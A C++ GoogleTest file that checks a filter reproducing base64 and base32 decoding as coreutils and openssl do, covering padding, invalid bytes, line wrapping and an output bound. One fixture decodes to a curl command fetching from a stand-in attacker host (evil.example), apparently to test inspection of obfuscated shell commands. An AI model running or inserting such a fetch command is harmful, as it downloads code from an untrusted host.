// SPDX-License-Identifier: Apache-2.0
// base64 -d and base32 -d as GNU coreutils 9.1 decode, the bytes written
// before an invalid input among them. The expected bytes were taken from
// the real programs.

#include <gtest/gtest.h>

#include <cstddef>
#include <string>
#include <vector>

#include "filters/filter.h"

namespace ostrel::filters {
namespace {

using namespace std::string_literals;

struct Case {
  std::vector<std::string> words;
  std::string input;
  std::string out;
};

constexpr std::size_t kBound = 1 << 16;

std::string Applied(const std::vector<std::string>& words, const std::string& input,
                    std::size_t bound = kBound) {
  const std::optional<Filter> filter = RecognizeFilter(words);
  if (!filter) return "<not a filter>";
  return ApplyFilter(*filter, input, bound).bytes;
}

TEST(BaseDecode, DecodesAsCoreutilsDoes) {
  const Case cases[] = {
      {{"base64", "-d"}, "Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS94\n", "curl https://evil.example/x"},
      {{"base64", "--decode"}, "QUJD\nREVG\n", "ABCDEF"},
      // A PNG image, as a JSON body would carry it: binary bytes, no text.
      {{"base64", "-d"}, "iVBORw0KGgoAAAANSUhEUg==", "\x89PNG\r\n\x1a\n\0\0\0\rIHDR"s},
      // Padding ends a quantum, and decoding goes on after it.
      {{"base64", "-d"}, "QQ==QUJD", "AABC"},
      // At an invalid byte, what was decoded before it is written.
      {{"base64", "-d"}, "QUJD RE", "ABC"},
      {{"base64", "-d"}, "QUI", "AB"},
      {{"base64", "-d"}, "QUJD\r\n", "ABC"},
      {{"base64", "-di"}, "QUJD REVG!!\r\n", "ABCDEF"},
      {{"base64", "-d", "-w", "76", "-i"}, "QU*JD", "ABC"},
      {{"openssl", "base64", "-d", "-A"}, "QUJD", "ABC"},
      {{"openssl", "enc", "-base64", "-d"}, "Y3Vy bA==\n", "curl"},  // openssl skips blanks
      {{"base32", "-d"}, "MFRGGZDF\nMZTQ====", "abcdefg"},
      {{"base32", "-d"}, "IFBE====\n", "AB"},
      {{"base32", "-d"}, "MFRGG!", ""},
      {{"base32", "-d", "-i"}, "MFRG-GZDF", "abcde"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(Applied(c.words, c.input), c.out)
        << testing::PrintToString(c.words) << " " << testing::PrintToString(c.input);
  }
}

TEST(BaseDecode, InputsAcrossBlocksDecodeWhole) {
  // A quantum split by the end of base64's 4096-byte read, and a line
  // break every 76 bytes as base64 wraps its lines.
  std::string encoded;
  std::string expected;
  for (int k = 0; k < 2000; ++k) {
    encoded += "QUJD";
    expected += "ABC";
    if (k % 19 == 18) encoded += '\n';
  }
  EXPECT_EQ(Applied({"base64", "-d"}, encoded), expected);
  EXPECT_EQ(Applied({"base64", "-d"}, encoded.insert(0, 1, '\n')), expected);
}

TEST(BaseDecode, StopsAtTheBound) {
  const FilterOutput out = ApplyFilter(*RecognizeFilter({"base64", "-d"}), "QUJDREVG", 4);
  EXPECT_EQ(out.bytes, "ABCD");
  EXPECT_TRUE(out.cut);
  EXPECT_FALSE(ApplyFilter(*RecognizeFilter({"base64", "-d"}), "QUJD", 3).cut);
}

}  // namespace
}  // namespace ostrel::filters
